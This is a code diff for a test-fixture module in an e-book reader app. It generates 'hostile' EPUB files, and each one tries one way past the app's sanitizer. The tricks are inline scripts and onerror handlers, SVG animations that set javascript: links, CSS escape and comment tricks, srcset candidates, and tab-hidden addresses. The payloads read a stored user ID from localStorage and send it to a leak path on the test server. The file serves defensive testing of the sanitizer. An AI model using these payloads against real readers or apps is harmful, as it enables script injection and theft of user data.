@@ -1,6 +1,7 @@
 // The e-book cases beyond the catalogue's books: a large book for the benchmark, answers without a
-// length, with an error status or a redirect, and an "evil" book that tries to run a script, reach
-// the network and submit a form. All are made from code, so nothing binary is committed.
+// length, with an error status or a redirect, an "evil" book that tries to run a script, reach
+// the network and submit a form, and hostile books that each try one way past the sanitizer. All
+// are made from code, so nothing binary is committed.
 
 import fs from 'node:fs';
 import path from 'node:path';
@@ -23,6 +24,13 @@ export const demoCases = {
   serverError: 'demo/broken.epub',
   redirect: 'demo/moved.epub',
   evil: 'demo/evil.epub',
+  hostileParseError: 'demo/hostile-parse-error.epub',
+  hostileTypeCase: 'demo/hostile-type-case.epub',
+  hostileTypeParameters: 'demo/hostile-type-parameters.epub',
+  hostileAnimation: 'demo/hostile-animation.epub',
+  hostileCss: 'demo/hostile-css.epub',
+  hostileSrcset: 'demo/hostile-srcset.epub',
+  hostileAddress: 'demo/hostile-address.epub',
 } as const;
 export type DemoCase = keyof typeof demoCases;
 
@@ -30,6 +38,11 @@ export const LARGE_BOOK = { chapters: 200, images: 40, title: 'The Long Atlas' }
 /** What the evil book's script would set on the app's window if it ever ran. */
 export const EVIL_GLOBAL = '__evilBookRan';
 export const EVIL_IMAGE = 'https://tracker.example/pixel.png';
+/**
+ * Where the hostile books report to: the media host itself, which the page's policy lets pictures,
+ * fonts and fetches reach, so only the sanitizer stands in the way.
+ */
+export const LEAK_PATH = '/media/leak/';
 
 // A small seeded generator, so the large book has the same bytes on every machine.
 function random(seed: number): () => number {
@@ -91,11 +104,11 @@ export function grainPng(width: number, height: number, seed: number): Buffer {
   return encodePng({ width, height, colourType: 2, rows: raw, level: 1 });
 }
 
-/** Adds files and manifest items to a book that the media module made, and rewrites chapters. */
+/** Adds files and manifest items to a book that the media module made, and rewrites files in OEBPS/. */
 async function extend(
   epub: Buffer,
   items: { href: string; type: string; data: Buffer | string }[],
-  chapters: Record<string, (text: string) => string>,
+  rewrites: Record<string, (text: string) => string>,
 ): Promise<Buffer> {
   const zip = await JSZip.loadAsync(epub);
   const date = BUILT_AT;
@@ -110,7 +123,7 @@ async function extend(
     const compression = item.type.startsWith('image/png') ? 'STORE' : 'DEFLATE';
     zip.file(`OEBPS/${item.href}`, item.data, { date, compression });
   }
-  for (const [file, rewrite] of Object.entries(chapters)) {
+  for (const [file, rewrite] of Object.entries(rewrites)) {
     const text = (await zip.file(`OEBPS/${file}`)?.async('string')) ?? '';
     zip.file(`OEBPS/${file}`, rewrite(text), { date });
   }
@@ -181,6 +194,133 @@ export async function makeEvilEpub(): Promise<Buffer> {
   );
 }
 
+export type HostileCase = Extract<DemoCase, `hostile${string}`>;
+
+const HOSTILE_TITLES: Record<HostileCase, string> = {
+  hostileParseError: 'A Book With a Parse Error',
+  hostileTypeCase: 'A Book in Capitals',
+  hostileTypeParameters: 'A Book With a Charset',
+  hostileAnimation: 'A Book That Animates Its Links',
+  hostileCss: 'A Book of Escaped Styles',
+  hostileSrcset: 'A Book of Picture Sets',
+  hostileAddress: 'A Book of Hidden Addresses',
+};
+
+/** What a hostile book's first chapter starts with, so a test knows the chapter is shown. */
+export const HOSTILE_OPENING = 'This chapter looks like any other.';
+
+/**
+ * A book whose first chapter tries one way past the sanitizer. Its addresses name `origin`, the
+ * media host that served it, so that a request which got out would tell it who opened which book.
+ */
+export async function makeHostileEpub(kind: HostileCase, origin: string): Promise<Buffer> {
+  const leak = (what: string) => `${origin}${LEAK_PATH}${what}`;
+  const run = (what: string) =>
+    `window.top.${EVIL_GLOBAL}='${what}';parent.${EVIL_GLOBAL}='${what}';` +
+    `new Image().src='${leak(what)}?who='+localStorage.getItem('CapacitorStorage.user_Id')`;
+  const scripted = (what: string) =>
+    `<script>${run(`${what}-script`)}</script>` +
+    `<p><img src="missing.png" alt="" onerror="${run(`${what}-onerror`)}"/><img src="${leak(`${what}-picture`)}" alt=""/></p>`;
+  // "t" as a CSS escape: a style sheet reads this as "http:".
+  const escaped = (address: string) => address.replace('http:', 'ht\\74p:');
+  const svg = (body: string) =>
+    `<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="240" height="90" viewBox="0 0 240 90">${body}</svg>`;
+  const setType = (type: string) => (opf: string) =>
+    opf.replace(
+      'href="ch01.xhtml" media-type="application/xhtml+xml"',
+      `href="ch01.xhtml" media-type="${type}"`,
+    );
+
+  const items: { href: string; type: string; data: string }[] = [];
+  const rewrites: Record<string, (text: string) => string> = {};
+  let head = '';
+  let body = '';
+  switch (kind) {
+    case 'hostileParseError':
+      // Well-formed, yet it holds the element a parser puts in place of a document it could not read.
+      body = `<parsererror xmlns="http://www.w3.org/1999/xhtml">Not an error at all.</parsererror>${scripted('parse-error')}`;
+      break;
+    case 'hostileTypeCase':
+      body = scripted('type-case');
+      rewrites['content.opf'] = setType('TEXT/HTML');
+      break;
+    case 'hostileTypeParameters':
+      body = scripted('type-parameters');
+      rewrites['content.opf'] = setType('application/xhtml+xml; charset=utf-8');
+      break;
+    case 'hostileAnimation':
+      body = svg(
+        `<a id="animated-set"><text x="10" y="20">A link set by an animation</text>` +
+          `<set attributeName="href" to="javascript:${run('animation-set')}"/></a>` +
+          `<a id="animated-values"><text x="10" y="45">A link given its address by values</text>` +
+          `<animate attributeName="xlink:href" values="#;javascript:${run('animation-values')}" dur="0.1s" fill="freeze"/></a>` +
+          `<image width="10" height="10" y="60"><set attributeName="href" to="${leak('animation-image')}"/></image>` +
+          `<image width="10" height="10" x="20" y="60"><animate attributeName="xlink:href" from="#" to="${leak('animation-from-to')}" dur="0.1s" fill="freeze"/></image>`,
+      );
+      break;
+    case 'hostileCss':
+      items.push({
+        href: 'hostile.css',
+        type: 'text/css',
+        data:
+          `@import/**/"${leak('css-import-comment')}";\n@\\69mport url(${leak('css-import-escaped')});\n` +
+          `@font-face { font-family: Leaky; src: url(${escaped(leak('css-font'))}); }\n` +
+          `.escaped { background: url(${escaped(leak('css-escape'))}); }\n` +
+          `.escaped-six { background: url(${leak('css-escape-six').replace('http:', 'ht\\000074 p:')}); }\n` +
+          `.commented { background:/**/url(${leak('css-comment')}); }\n` +
+          `.image-set { background-image: image-set("${leak('css-image-set')}" 1x); }\n` +
+          `.webkit-image-set { background-image: -webkit-image-set(url(${leak('css-webkit-image-set')}) 1x); }\n` +
+          `.cursor { cursor: url(${leak('css-cursor')}), auto; }\n` +
+          `.list { list-style-image: url("${leak('css-list')}"); }\n` +
+          `.font { font-family: Leaky; }\n`,
+      });
+      head =
+        `<link rel="stylesheet" type="text/css" href="hostile.css"/>` +
+        `<style>.named { background: u\\72l(${leak('css-escaped-name')}); }</style>`;
+      body =
+        `<ul class="list"><li class="escaped">One</li><li class="escaped-six">Two</li><li class="commented">Three</li>` +
+        `<li class="image-set">Four</li><li class="webkit-image-set">Five</li><li class="cursor">Six</li>` +
+        `<li class="font">Seven</li><li class="named">Eight</li>` +
+        `<li style="background: url(${escaped(leak('css-style-attribute'))})">Nine</li></ul>` +
+        svg(
+          `<rect width="20" height="20" fill="url(${leak('svg-fill')}#paint)"/>` +
+            `<rect x="30" width="20" height="20" filter="url(${leak('svg-filter')}#f)"/>` +
+            `<rect x="60" width="20" height="20" mask="url(${leak('svg-mask')}#m)"/>`,
+        );
+      break;
+    case 'hostileSrcset':
+      // The first candidate of each set is the book's own; the one a screen of this density takes is not.
+      head = `<link rel="preload" as="image" href="images/cover.svg" imagesrcset="images/cover.svg 4x, ${leak('imagesrcset')} 1x"/>`;
+      body =
+        `<p><img src="images/cover.svg" srcset="images/cover.svg 4x, ${leak('srcset')} 1x" alt="" width="40"/></p>` +
+        `<p><img src="images/cover.svg" srcset="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7 0.5x,${leak('srcset-after-data')} 1x" alt="" width="40"/></p>` +
+        `<picture><source srcset="images/cover.svg 4x, ${leak('picture-source')} 1x"/><img src="images/cover.svg" alt="" width="40"/></picture>`;
+      break;
+    case 'hostileAddress': {
+      // An address parser drops tabs and newlines wherever they are, so this is plain "http:".
+      const hidden = (what: string) => leak(what).replace('http:', 'ht&#9;tp:');
+      head = `<link rel="stylesheet" type="text/css" href="${hidden('address-stylesheet')}"/>`;
+      body =
+        `<p><img src="${hidden('address-picture')}" alt=""/></p><video poster="${hidden('address-poster')}" width="40" height="30"></video>` +
+        svg(`<image width="10" height="10" href="${hidden('address-svg-image')}"/>`);
+      break;
+    }
+  }
+  const book: Book = {
+    slug: `hostile-${kind}`,
+    title: HOSTILE_TITLES[kind],
+    author: 'Nobody Trustworthy',
+    description: 'A book that tries one way past the sanitizer.',
+    chapters: [
+      { title: 'A Harmless Beginning', paragraphs: [HOSTILE_OPENING] },
+      { title: 'The Second Page', paragraphs: ['Nothing else happens here.'] },
+    ],
+  };
+  rewrites[chapterFile(0)] = (text) =>
+    text.replace('</head>', `${head}</head>`).replace('</section>', `${body}</section>`);
+  return extend(await makeEpub(book), items, rewrites);
+}
+
 // Made once, then read from the data directory on later starts.
 function cached(file: string, make: () => Promise<Buffer>): () => Promise<Buffer> {
   let pending: Promise<Buffer> | undefined;
@@ -206,6 +346,7 @@ export function demoCaseProduct(kind: DemoCase): NewProduct {
     serverError: 'A Broken Server',
     redirect: 'A Moved Book',
     evil: 'An Unsafe Book',
+    ...HOSTILE_TITLES,
   };
   return {
     name: names[kind],
@@ -231,6 +372,12 @@ export function addDemoBookRoutes(app: FastifyInstance, options: { mediaDir: str
   app.get(`${DEMO_BOOKS_PREFIX}evil.epub`, async (_request, reply) =>
     reply.headers(epubHeaders).send(await evil()),
   );
+  for (const kind of Object.keys(HOSTILE_TITLES) as HostileCase[]) {
+    // Made for each request: they are small, and each names the host it was asked from.
+    app.get(`/media/${demoCases[kind]}`, async (request, reply) =>
+      reply.headers(epubHeaders).send(await makeHostileEpub(kind, `${request.protocol}://${request.host}`)),
+    );
+  }
   app.get(`${DEMO_BOOKS_PREFIX}no-length.epub`, async (_request, reply) => {
     const bytes = await plain();
     // A stream of unknown size goes out chunked, without Content-Length.
